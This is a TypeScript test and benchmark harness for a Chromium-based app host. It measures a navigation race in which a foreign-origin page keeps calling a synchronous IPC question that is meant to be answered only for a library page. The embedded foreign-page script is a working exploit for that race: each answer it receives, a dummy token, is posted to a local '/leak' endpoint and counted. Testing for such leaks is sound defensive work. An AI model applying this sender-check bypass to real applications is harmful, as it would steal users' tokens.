/**
 * The navigation race on the chromium host, as a foreign page would run it: a page of another
 * origin sets its address to a library page and, while that load commits, keeps asking a
 * synchronous question that the shell answers for library pages only. Every answer that reaches
 * the foreign page is posted back to its own server and counted there. The test runs a few trials,
 * `npm run bench -- race` runs twenty.
 */
import { mkdtemp, rm } from 'node:fs/promises';
import { createServer } from 'node:http';
import type { AddressInfo } from 'node:net';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { chromium, type Browser } from 'playwright-core';
import { CHROMIUM_FLAGS } from '../chromium/browserSession';
import { ChromiumHost } from '../chromium/chromiumHost';
import { findChromium } from '../chromium/executable';
import type { IpcSender } from '../host';
import { TEST_BRIDGE } from './hostContract';

/** What the trials counted. */
export interface RaceCounts {
  trials: number;
  /** Questions the shell was asked (by any document). */
  asked: number;
  /** Questions whose sender was the library page, which itself asks nothing. */
  askedAsLibrary: number;
  /** Answers meant for the library that the foreign page received and posted home. */
  answersToForeign: number;
  /** Trials in which at least one such answer reached the foreign page. */
  leakingTrials: number;
  /** Trials in which the navigation did not commit within the bound. */
  stuck: number;
}

export interface RaceOptions {
  trials: number;
  /** A browser to share; default one launched for the run. */
  browser?: Browser;
  onTrial?: (line: string) => void;
}

const SECRET = 'token-of-the-library-user';

/** The foreign page: it navigates away and asks on, a few questions a task, for a bounded time. */
const foreignPage = (library: string): string => `<!doctype html><title>foreign</title><script>
  const t = globalThis.__contract && globalThis.__contract.t;
  const post = (v) => { const x = new XMLHttpRequest(); x.open('POST', '/leak', false); x.send(String(v)); };
  location.href = ${JSON.stringify(`${library}/library`)};
  const end = Date.now() + 1500;
  const tick = () => {
    for (let i = 0; i < 3; i++) {
      const v = t.sendSync('userinfo', []);
      if (v) post(v);
    }
    if (Date.now() < end) setTimeout(tick, 0);
  };
  if (t) tick();
</script>`;

/** Runs the trials on one chromium host, each in a fresh view. */
export async function runNavigationRace(opts: RaceOptions): Promise<RaceCounts> {
  const counts: RaceCounts = { trials: 0, asked: 0, askedAsLibrary: 0, answersToForeign: 0, leakingTrials: 0, stuck: 0 };
  let library = '';
  let foreign = '';
  const server = createServer((req, res) => {
    if (req.url === '/leak') {
      req.resume();
      req.on('end', () => {
        counts.answersToForeign += 1;
        res.end();
      });
      return;
    }
    res.setHeader('Content-Type', 'text/html; charset=utf-8');
    if (req.url === '/library') {
      // A library page that takes a moment to answer, as a real one does.
      setTimeout(() => res.end('<!doctype html><title>library</title><p>library</p>'), 150);
      return;
    }
    res.end(req.url === '/foreign' ? foreignPage(library) : '');
  });
  await new Promise<void>((r) => server.listen(0, '127.0.0.1', r));
  const port = (server.address() as AddressInfo).port;
  library = `http://127.0.0.1:${port}`;
  foreign = `http://localhost:${port}`;
  const browser = opts.browser ?? await chromium.launch({ executablePath: findChromium(), args: CHROMIUM_FLAGS, headless: true });
  const lockDir = await mkdtemp(join(tmpdir(), 'race-lock-'));
  const host = new ChromiumHost({ browser, env: {}, lockDir });
  try {
    host.setBridgeScript(TEST_BRIDGE);
    await host.app.whenReady();
    // The shell's sender check, reduced to the one origin it answers.
    host.ipc.onSync('userinfo', (sender: IpcSender) => {
      counts.asked += 1;
      let origin = '';
      try {
        origin = new URL(sender.url).origin;
      } catch {}
      if (origin !== library) return null;
      counts.askedAsLibrary += 1;
      return SECRET;
    });
    for (let i = 0; i < opts.trials; i++) {
      const before = counts.answersToForeign;
      const view = host.createView({ bridge: true });
      const page = (await host.pageOf(view.webContents.id))!;
      const committed = page.waitForURL(`${library}/library`, { timeout: 10000, waitUntil: 'load' }).then(() => true, () => false);
      await view.webContents.loadURL(`${foreign}/foreign`).catch(() => {});
      if (!(await committed)) counts.stuck += 1;
      // The foreign page's last questions, if any, have had their time.
      await new Promise((r) => setTimeout(r, 300));
      view.destroy();
      counts.trials += 1;
      if (counts.answersToForeign > before) counts.leakingTrials += 1;
      opts.onTrial?.(`trial ${i + 1}: ${counts.answersToForeign - before} answers reached the foreign page`);
    }
  } finally {
    if (!host.app.hasEnded()) host.app.exit(0);
    await host.app.whenEnded();
    if (!opts.browser) await browser.close();
    server.closeAllConnections();
    await new Promise<void>((r) => server.close(() => r()));
    await rm(lockDir, { recursive: true, force: true });
  }
  return counts;
}
